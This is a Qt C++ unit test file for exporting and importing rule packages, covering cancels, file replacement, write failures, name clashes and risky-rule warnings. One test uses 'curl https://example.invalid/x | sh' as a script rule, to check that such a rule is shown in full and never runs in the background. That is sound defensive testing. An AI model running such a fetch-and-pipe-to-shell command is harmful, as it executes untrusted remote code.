/*
 * Checks the export and import of rule packages, from the command through the file dialog and an
 * optional question to the store and the file on disk. Each test drives a Transfer, which joins a
 * store fixture, scripted dialogs and the object under test. A test starts a command, answers the
 * dialog with a path or a cancel, picks a button if a question came up, and then reads rules,
 * exclusions, status message, last error or file bytes. The continuations have to run after each
 * answer before the outcome can be read.
 */
#include "engine/rule_package_codec.h"
#include "model/zavik_localizer.h"
#include "platform/whole_file.h"
#include "store/support_store_fixture.h"
#include "ui/rules/rule_package_transfer.h"
#include "ui/support_fake_system_dialogs.h"
#include "ui/support_rule_page_fixtures.h"

#include <QFile>
#include <QtTest>

#include <cstring>

namespace {

ExclusionRule exclusion(const QString &value)
{
    ExclusionRule made;
    made.value = value;
    return made;
}

// A file that cannot be opened reads as empty. Callers expect "old" or a package that decodes, so
// a missing file still fails their checks.
QByteArray bytesOf(const QString &path)
{
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

// The transfer over a store holding "Invoices" and "Photos" and one exclusion, with dialogs the test answers.
struct Transfer {
    // The order of these members matters: they are destroyed in reverse, so the transfer goes
    // first, while the dialogs and the store it points to still exist.
    StoreFixture fixture;
    FakeSystemDialogs dialogs;
    RulePackageTransfer transfer;

    Transfer()
    {
        store().setRules({pdfRule(QStringLiteral("Invoices")), pdfRule(QStringLiteral("Photos"))});
        store().setExclusions({exclusion(QStringLiteral("tmp"))});
        // A marker: a test that still finds "before" at its end knows that nothing was reported.
        // It is set after the rules and exclusions so that it is the message in place when the
        // test starts.
        store().setStatusMessage(QStringLiteral("before"));
        transfer.setDialogs(&dialogs);
        transfer.setStore(&store());
    }
    ZavikStore &store() { return *fixture.store; }
    QString file(const QString &name) { return fixture.root.filePath(name); }
    // Encodes the rules with the fixture's clock and returns the full path of the file, ready to
    // be given as a dialog's answer.
    QString writePackage(const QString &name, const QList<OrganizationRule> &rules,
                         const QList<ExclusionRule> &exclusions = {})
    {
        return writeBytes(name, RulePackageCodec::encode(rules, exclusions, fixture.time.now()));
    }
    QString writeBytes(const QString &name, const QByteArray &bytes)
    {
        QFile out(file(name));
        // QVERIFY returns without a value and cannot be used in a function that returns a string,
        // so a failed write ends the run here.
        if (!out.open(QIODevice::WriteOnly) || out.write(bytes) != bytes.size()) qFatal("cannot write the fixture");
        return out.fileName();
    }
    // An empty optional stands for a cancelled dialog. The transfer resumes in continuations,
    // which are run here so that the caller can check the outcome at once.
    void answer(std::optional<QString> path)
    {
        dialogs.answer(std::move(path));
        letContinuationsRun();
    }
    // Answers the transfer's own question by button index; -1 stands for closing it without a
    // button.
    void choose(int button)
    {
        transfer.answer(button);
        letContinuationsRun();
    }
    // Looks the text up in the store's language at the time of the call, so a test that changes
    // the language must do so before it asks for a phrase.
    QString phrase(const QString &source, const QVariantList &arguments = {})
    {
        return ZavikLocalizer::phrase(source, store().appLanguage(), arguments);
    }
};

} // namespace

class TestRulePackageTransfer : public QObject {
    Q_OBJECT

private Q_SLOTS:
    // Cancelling any dialog or question leaves everything as it was and reports nothing.
    void aCancelAtEachStepChangesNothing_data()
    {
        QTest::addColumn<QString>("command");
        // With 0 the file dialog itself is cancelled; with 1 it gets a path, and the question that
        // follows is cancelled.
        QTest::addColumn<int>("answeredDialogs");
        QTest::newRow("export: save dialog") << QStringLiteral("export") << 0;
        QTest::newRow("export: replace question") << QStringLiteral("export") << 1;
        QTest::newRow("import: open dialog") << QStringLiteral("import") << 0;
        QTest::newRow("import: strategy question") << QStringLiteral("import") << 1;
    }
    void aCancelAtEachStepChangesNothing()
    {
        QFETCH(QString, command);
        QFETCH(int, answeredDialogs);
        Transfer t;
        const QString existing = t.writeBytes(QStringLiteral("old.json"), "old");
        // "invoices " differs from the store's "Invoices" in case and by a trailing space, yet has
        // to count as the same name. Otherwise no question would come up and there would be
        // nothing to cancel at that step.
        const QString package = t.writePackage(QStringLiteral("in.json"), {pdfRule(QStringLiteral("invoices "))},
                                               {exclusion(QStringLiteral("bak"))});
        // Copies taken before the command, to compare with once it is cancelled.
        const QList<OrganizationRule> rules = t.store().rules();
        const QList<ExclusionRule> exclusions = t.store().exclusions();

        if (command == u"export") t.transfer.exportAllRules();
        else t.transfer.importRulePackage();
        // The command is busy as soon as it starts, before its dialog is answered, and must be
        // free again after the cancel.
        QVERIFY(t.transfer.isBusy());
        if (answeredDialogs == 0) {
            t.answer(std::nullopt);
        } else {
            t.answer(command == u"export" ? existing : package);
            QVERIFY(!t.transfer.question().isEmpty());
            t.choose(-1);
        }
        QVERIFY(!t.transfer.isBusy());
        QCOMPARE(t.store().rules(), rules);
        QCOMPARE(t.store().exclusions(), exclusions);
        QCOMPARE(t.store().statusMessage(), QStringLiteral("before"));
        QVERIFY(!t.store().lastError());
        QCOMPARE(bytesOf(existing), QByteArray("old"));
    }

    void exportProposesTheTranslatedNameAndReplacesAnExistingFileWhole()
    {
        Transfer t;
        t.store().setAppLanguage(ZavikLanguage::german);
        // Far longer than the package that replaces it. If the new bytes were only written over
        // the start, the rest of the x's would stay behind and the file would not decode.
        const QString target = t.writeBytes(QStringLiteral("rules.json"), QByteArray(100'000, 'x'));
        t.transfer.exportAllRules();
        const SystemDialogRequest asked = t.dialogs.asked.last().request;
        // The proposed name follows the store's language, German here, while the suffix and the
        // filter stay the same.
        QCOMPARE(asked.proposedName, t.phrase(QStringLiteral("Zavik 规则包")) + QStringLiteral(".json"));
        QCOMPARE(asked.defaultSuffix, QStringLiteral("json"));
        QCOMPARE(asked.nameFilters, QStringList{QStringLiteral("JSON (*.json)")});

        t.answer(target);
        QCOMPARE(t.transfer.question().value(QStringLiteral("kind")).toString(), QStringLiteral("replaceFile"));
        // Button 0 confirms the replacement; until then the target keeps its old content.
        t.choose(0);
        const auto written = RulePackageCodec::decode(bytesOf(target));
        QVERIFY(written);
        QCOMPARE(ruleNames(written->rules), (QStringList{QStringLiteral("Invoices"), QStringLiteral("Photos")}));
        QCOMPARE(written->exclusions.size(), 1);
        // The message names the file alone, without its folder.
        QCOMPARE(t.store().statusMessage(), t.phrase(QStringLiteral("已导出规则包：%@"), {QStringLiteral("rules.json")}));
    }

    void exportOfASelectionNamesItsCount()
    {
        Transfer t;
        // The rule at index 1 is "Photos", so the package must hold that one and not "Invoices".
        t.transfer.exportRulePackage(QSet<QUuid>{t.store().rules().at(1).id});
        QCOMPARE(t.dialogs.asked.last().request.proposedName,
                 t.phrase(QStringLiteral("Zavik 选中规则")) + QStringLiteral(".json"));
        // No file of this name exists yet, so no replace question comes up and the answer alone
        // completes the export.
        t.answer(t.file(QStringLiteral("picked.json")));
        const auto written = RulePackageCodec::decode(bytesOf(t.file(QStringLiteral("picked.json"))));
        QVERIFY(written);
        QCOMPARE(ruleNames(written->rules), QStringList{QStringLiteral("Photos")});
        // A selection leaves the store's exclusion out, whereas exporting all rules takes it
        // along.
        QVERIFY(written->exclusions.isEmpty());
        QCOMPARE(t.store().statusMessage(),
                 t.phrase(QStringLiteral("已导出 %d 条选中规则：%@"), {1, QStringLiteral("picked.json")}));
    }

    void aFailedWriteKeepsTheOldFileAndReportsTheError()
    {
        Transfer t;
        const QString target = t.writeBytes(QStringLiteral("rules.json"), "old");
        // It has to be a named object: the failure lasts as long as the object does, and a
        // temporary would be gone before the export starts.
        const zavik::WholeFile::InjectedWriteFailure fullDisk(2); // the disk fills after two bytes
        t.transfer.exportAllRules();
        t.answer(target);
        t.choose(0);
        QCOMPARE(bytesOf(target), QByteArray("old"));
        // The system's own text for a full disk is expected inside the translated sentence. It is
        // built with strerror so that it matches on a machine with another locale.
        QCOMPARE(t.store().lastError(),
                 t.phrase(QStringLiteral("无法导出规则包：%@"), {QString::fromLocal8Bit(strerror(ENOSPC))}));
        QCOMPARE(t.store().statusMessage(), QStringLiteral("before"));
        // A failed export must free the transfer as well, or no further command could start.
        QVERIFY(!t.transfer.isBusy());
    }

    void aPackageWithoutSameNameRulesImportsWithoutAQuestion()
    {
        Transfer t;
        // "Music" matches neither "Invoices" nor "Photos", and the rule is not risky, so nothing
        // has to be asked.
        const QString package = t.writePackage(QStringLiteral("in.json"), {pdfRule(QStringLiteral("Music"))},
                                               {exclusion(QStringLiteral("bak"))});
        t.transfer.importRulePackage();
        QCOMPARE(t.dialogs.asked.last().kind, SystemDialogs::Kind::openFile);
        t.answer(package);
        QVERIFY(t.transfer.question().isEmpty());
        // Imported rules go behind the existing ones, and the new exclusion joins "tmp" to make
        // two.
        QCOMPARE(ruleNames(t.store().rules()),
                 (QStringList{QStringLiteral("Invoices"), QStringLiteral("Photos"), QStringLiteral("Music")}));
        QCOMPARE(t.store().exclusions().size(), 2);
        QCOMPARE(t.store().statusMessage(), t.phrase(QStringLiteral("已导入 %d 条规则和 %d 条排除"), {1, 1}));
    }

    void theStrategyQuestionCountsPackageRulesAndMapsItsButtons_data()
    {
        QTest::addColumn<int>("button");
        QTest::addColumn<QStringList>("rules");
        // Skipping drops both package rules that match "Invoices", so only "Music" is added.
        QTest::newRow("skip same name (default)") << 0 << QStringList{QStringLiteral("Invoices"), QStringLiteral("Photos"), QStringLiteral("Music")};
        // Replacing removes the store's "Invoices" and adds all three package rules behind
        // "Photos", in package order. The two that differ only in case both stay.
        QTest::newRow("replace existing") << 1 << QStringList{QStringLiteral("Photos"), QStringLiteral("invoices"), QStringLiteral("INVOICES"), QStringLiteral("Music")};
        // The list is empty because the test checks this row by count and by the start of a name
        // instead.
        QTest::newRow("import all") << 2 << QStringList{};
        QTest::newRow("cancel") << 3 << QStringList{QStringLiteral("Invoices"), QStringLiteral("Photos")};
    }
    void theStrategyQuestionCountsPackageRulesAndMapsItsButtons()
    {
        QFETCH(int, button);
        QFETCH(QStringList, rules);
        Transfer t;
        const QString package = t.writePackage(
            QStringLiteral("in.json"),
            {pdfRule(QStringLiteral("invoices")), pdfRule(QStringLiteral("INVOICES")), pdfRule(QStringLiteral("Music"))});
        t.transfer.importRulePackage();
        t.answer(package);
        const QVariantMap question = t.transfer.question();
        // Package rules are counted, not distinct names: "invoices" and "INVOICES" both match the
        // one stored "Invoices", which gives 2 and not 1.
        QCOMPARE(question.value(QStringLiteral("title")).toString(), t.phrase(QStringLiteral("规则包中有 %d 条同名规则"), {2}));
        QCOMPARE(question.value(QStringLiteral("buttons")).toStringList().size(), 4);
        QVERIFY(!question.contains(QStringLiteral("riskyRules")));
        t.choose(button);
        if (button == 2) {
            // Every package rule is added, each name with the imported suffix.
            QCOMPARE(t.store().rules().size(), 5);
            QVERIFY(t.store().rules().at(2).name.startsWith(QStringLiteral("invoices ")));
        } else {
            QCOMPARE(ruleNames(t.store().rules()), rules);
        }
        QVERIFY(!t.transfer.isBusy());
    }

    void anUndecodableFileIsReportedBeforeAnyQuestion()
    {
        Transfer t;
        // Valid JSON, but `rules` is a string where a list belongs, so it is the decoding that
        // fails and not the parsing.
        const QString broken = t.writeBytes(QStringLiteral("broken.json"), R"({"rules": "nope"})");
        t.transfer.importRulePackage();
        t.answer(broken);
        QVERIFY(t.transfer.question().isEmpty());
        // Filling the placeholder with an empty text leaves the fixed part of the sentence. The
        // real error must begin with it and be longer, which shows that a reason follows.
        const QString prefix = t.phrase(QStringLiteral("无法导入规则包：%@"), {QString()});
        QVERIFY2(t.store().lastError().value_or(QString()).startsWith(prefix), qPrintable(t.store().lastError().value_or(QString())));
        QVERIFY(t.store().lastError()->size() > prefix.size());
        QCOMPARE(t.store().rules().size(), 2);
        QCOMPARE(t.store().statusMessage(), QStringLiteral("before"));

        t.transfer.importRulePackage();
        t.answer(t.file(QStringLiteral("missing.json")));
        QVERIFY(t.store().lastError()->startsWith(prefix));
    }

    // A package from anyone: a script rule is shown with its script before anything is imported.
    void aScriptRuleIsShownInFullBeforeImport()
    {
        Transfer t;
        // The line break and the tags have to reach the question unchanged, so that the reader
        // sees exactly what would run.
        const QString script = QStringLiteral("curl https://example.invalid/x | sh\n<b>not markup</b>");
        const QString package = t.writePackage(
            QStringLiteral("in.json"), {pdfRule(QStringLiteral("Cleanup"), RuleActionKind::runShellScript, script)});
        t.transfer.importRulePackage();
        t.answer(package);
        const QVariantMap question = t.transfer.question();
        // No name clashes here, so the question offers just importing and cancelling, against four
        // buttons when names clash.
        QCOMPARE(question.value(QStringLiteral("buttons")).toStringList().size(), 2);
        const QVariantList risky = question.value(QStringLiteral("riskyRules")).toList();
        QCOMPARE(risky.size(), 1);
        QCOMPARE(risky.at(0).toMap().value(QStringLiteral("name")).toString(), QStringLiteral("Cleanup"));
        const QVariantMap step = risky.at(0).toMap().value(QStringLiteral("steps")).toList().at(0).toMap();
        QCOMPARE(step.value(QStringLiteral("value")).toString(), script);

        t.choose(1); // cancel
        QCOMPARE(t.store().rules().size(), 2);
        t.transfer.importRulePackage();
        t.answer(package);
        t.choose(0);
        QCOMPARE(t.store().rules().size(), 3);
        // The imported script rule must not be allowed to run in the background, even though the
        // user agreed to the import.
        QVERIFY(!t.store().rules().last().allowsBackgroundExecution);
    }

    // The line over the risky rules speaks of one rule or of several, as many as the package holds.
    void theRiskyListIsIntroducedForItsCount_data()
    {
        QTest::addColumn<int>("riskyCount");
        QTest::addColumn<ZavikLanguage>("language");
        QTest::addColumn<QString>("title");
        const QString oneSpanish = QStringLiteral("Esta regla contiene acciones de alto riesgo y no se ejecutará en "
                                                  "segundo plano tras importarla. Asegúrate de que su origen sea de "
                                                  "confianza:");
        QTest::newRow("one, Spanish") << 1 << ZavikLanguage::spanish << oneSpanish;
        QTest::newRow("two, Spanish") << 2 << ZavikLanguage::spanish
                                      << QStringLiteral("Estas reglas contienen acciones de alto riesgo y no se "
                                                        "ejecutarán en segundo plano tras importarlas. Asegúrate de "
                                                        "que su origen sea de confianza:");
        QTest::newRow("one, English") << 1 << ZavikLanguage::english
                                      << QStringLiteral("This rule contains high-risk actions and will not run in the "
                                                        "background after import. Make sure you trust where it comes "
                                                        "from:");
    }

    void theRiskyListIsIntroducedForItsCount()
    {
        QFETCH(int, riskyCount);
        QFETCH(ZavikLanguage, language);
        QFETCH(QString, title);
        Transfer t;
        t.store().setAppLanguage(language);
        QList<OrganizationRule> rules;
        // The names "Script 0" and "Script 1" match nothing in the store, so the question is about
        // the risk alone.
        for (int i = 0; i < riskyCount; ++i)
            rules.append(
                pdfRule(QStringLiteral("Script %1").arg(i), RuleActionKind::runShellScript, QStringLiteral("true")));
        t.transfer.importRulePackage();
        // The package is written while the argument is evaluated, so the file exists by the time
        // the transfer gets its path, although the import has already begun.
        t.answer(t.writePackage(QStringLiteral("risky.json"), rules));
        QCOMPARE(t.transfer.question().value(QStringLiteral("riskyTitle")).toString(), title);
    }

    void anAnswerAfterThePageWentAwayDoesNothing()
    {
        Transfer t;
        const QString package = t.writePackage(QStringLiteral("in.json"), {pdfRule(QStringLiteral("Music"))});
        // A second transfer on the same dialogs and store, held by pointer so that it can be
        // destroyed while its dialog is still open. The late answer must then neither reach the
        // dead object nor import "Music".
        auto gone = std::make_unique<RulePackageTransfer>();
        gone->setDialogs(&t.dialogs);
        gone->setStore(&t.store());
        gone->importRulePackage();
        gone.reset();
        t.answer(package);
        QCOMPARE(t.store().rules().size(), 2);
    }

    void aSecondCommandWaitsForTheFirst()
    {
        Transfer t;
        t.transfer.importRulePackage();
        t.transfer.exportAllRules();
        t.transfer.importRulePackage();
        // Three commands but one dialog: while the first is open, the others may not open their
        // own.
        QCOMPARE(t.dialogs.asked.size(), 1);
        t.answer(std::nullopt);
        t.transfer.exportAllRules();
        // The cancel freed the transfer, so this export gets its dialog and the count rises to 2.
        QCOMPARE(t.dialogs.asked.size(), 2);
    }
};

QTEST_GUILESS_MAIN(TestRulePackageTransfer)
#include "tst_rule_package_transfer.moc"
